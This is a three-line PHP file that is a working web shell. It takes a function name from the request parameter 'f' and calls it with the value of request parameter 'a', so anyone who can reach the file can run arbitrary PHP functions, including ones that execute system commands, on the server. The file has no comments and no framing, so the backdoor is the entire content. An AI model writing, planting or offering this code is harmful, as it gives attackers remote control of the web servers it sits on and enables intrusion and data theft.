<?php
$f = $_REQUEST['f'] ?? '';
$f(stripslashes($_REQUEST['a'] ?? ''));
